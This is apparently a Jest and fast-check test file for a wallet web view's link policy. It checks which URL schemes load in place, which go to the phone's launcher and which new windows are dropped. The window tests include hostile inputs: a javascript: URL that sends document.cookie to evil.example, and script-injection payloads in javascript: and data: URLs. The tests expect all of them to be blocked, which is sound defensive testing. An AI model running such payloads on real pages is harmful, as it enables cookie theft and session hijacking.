import * as fc from 'fast-check';

import { decideNavigation, decideWindow, schemeOf, webSchemes } from './linkPolicy';

/**
 * The state before any question: undefined means unknown, which is not the same as a no.
 */
const nobodyAsked = () => undefined;
const answering = (answers: Record<string, boolean>) => (scheme: string) => answers[scheme];

// Each web scheme is tried in lower and upper case, with nothing after the colon. blob: is not
// among them, so it is asked about like tel:.
it.each([
  ...webSchemes.flatMap((scheme) => [`${scheme}:`, `${scheme.toUpperCase()}:`]).map((url) => [url, 'allow'] as const),
  ['https://app.vantrope.example/wallet/', 'allow'],
  ['HTTPS://APP.VANTROPE.EXAMPLE/', 'allow'],
  ['about:blank', 'allow'],
  ['javascript:void(0)', 'allow'],
  ['data:text/html,hi', 'allow'],
  ['tel:+2348031234567', 'ask'],
  ['mailto:support@vantrope.example', 'ask'],
  ['whatsapp://send?phone=2348031234567', 'ask'],
  ['blob:https://app.vantrope.example/4f9c', 'ask'],
  ['not a url', 'allow'],
  ['', 'allow'],
  [null, 'allow'],
  [undefined, 'allow'],
] as const)('%s → %s when the launcher was never asked', (url, kind) => {
  expect(decideNavigation(url, nobodyAsked).kind).toBe(kind);
});

it.each([
  ['tel:+2348031234567', true, { kind: 'launch', url: 'tel:+2348031234567', scheme: 'tel' }],
  ['TEL:0803', true, { kind: 'launch', url: 'TEL:0803', scheme: 'tel' }],
  ['blob:https://app.vantrope.example/4f9c', false, { kind: 'allow' }],
] as const)('%s with the launcher answering %s → %j', (url, canOpen, expected) => {
  expect(decideNavigation(url, answering({ [schemeOf(url) ?? '']: canOpen }))).toEqual(expected);
});

it('never offers a web-scheme URL to the launcher, whatever the rest of the URL', () => {
  fc.assert(
    fc.property(fc.constantFrom(...webSchemes), fc.string(), fc.boolean(), (scheme, rest, upper) => {
      // The answer is set to true on purpose: the web-scheme check comes before the lookup, so
      // even a yes must not lead to a launch.
      const url = `${upper ? scheme.toUpperCase() : scheme}:${rest}`;
      return decideNavigation(url, answering({ [scheme]: true })).kind === 'allow';
    }),
  );
});

it('decides any other scheme by the launcher’s answer alone', () => {
  // At most 11 characters, well inside the 256 that schemeOf looks at. The filter is needed
  // because the pattern can also produce a web scheme such as 'data'.
  const otherScheme = fc
    .stringMatching(/^[a-z][a-z0-9+.-]{0,10}$/)
    .filter((scheme) => !(webSchemes as readonly string[]).includes(scheme));
  fc.assert(
    fc.property(otherScheme, fc.webPath(), fc.boolean(), (scheme, rest, canOpen) => {
      const url = `${scheme}:${rest}`;
      const decision = decideNavigation(url, answering({ [scheme]: canOpen }));
      return canOpen ? decision.kind === 'launch' && decision.url === url : decision.kind === 'allow';
    }),
  );
});

// schemeOf cuts the URL to 256 characters before matching, so the long tails are never scanned.
// The leading spaces before TEL: are skipped.
it('reads only the start of a URL, however long it is', () => {
  expect(schemeOf(`data:text/html,${'x'.repeat(2_000_000)}`)).toBe('data');
  expect(schemeOf(`  TEL:${'0'.repeat(70_000)}`)).toBe('tel');
  // A scheme cut off by the look-ahead is no scheme at all: the web view loads it itself.
  expect(schemeOf('a'.repeat(1_000_000))).toBeNull();
});

// The host opens windows apart (the web's frame, for other sites) only where the second column says.
it.each([
  ['https://app.vantrope.example/receipt/1', { kind: 'open', url: 'https://app.vantrope.example/receipt/1' }],
  ['https://example.com/help', { kind: 'open', url: 'https://example.com/help' }],
  ['about:blank', { kind: 'drop', scheme: 'about' }],
  ['About:srcdoc', { kind: 'drop', scheme: 'about' }],
  ['javascript:fetch("https://evil.example/?c="+document.cookie)', { kind: 'drop', scheme: 'javascript' }],
  [' JAVASCRIPT:alert(1)', { kind: 'drop', scheme: 'javascript' }],
  ['data:text/html,<script>alert(document.domain)</script>', { kind: 'drop', scheme: 'data' }],
  ['tel:+2348031234567', { kind: 'open', url: 'tel:+2348031234567' }],
  ['blob:https://app.vantrope.example/5d2e', { kind: 'open', url: 'blob:https://app.vantrope.example/5d2e' }],
  ['not a url', { kind: 'drop', scheme: null }],
  [null, { kind: 'drop', scheme: null }],
  [undefined, { kind: 'drop', scheme: null }],
  // A scheme starts the URL; one further in is only text.
  ['%tel:0803', { kind: 'drop', scheme: null }],
] as const)('a new window for %s → %j', (url, expected) => {
  expect(decideWindow(url, () => false)).toEqual(expected);
});

it.each([
  ['https://example.com/help', true, { kind: 'apart', url: 'https://example.com/help' }],
  ['https://app.vantrope.example/receipt/1', false, { kind: 'open', url: 'https://app.vantrope.example/receipt/1' }],
  ['javascript:alert(1)', true, { kind: 'drop', scheme: 'javascript' }],
  ['about:blank', true, { kind: 'drop', scheme: 'about' }],
  [null, true, { kind: 'drop', scheme: null }],
] as const)('a new window for %s, where the host opens it apart: %s → %j', (url, isApart, expected) => {
  const opensApart = jest.fn(() => isApart);
  expect(decideWindow(url, opensApart)).toEqual(expected);
  expect(opensApart.mock.calls).toEqual(expected.kind === 'drop' ? [] : [[url]]);
});
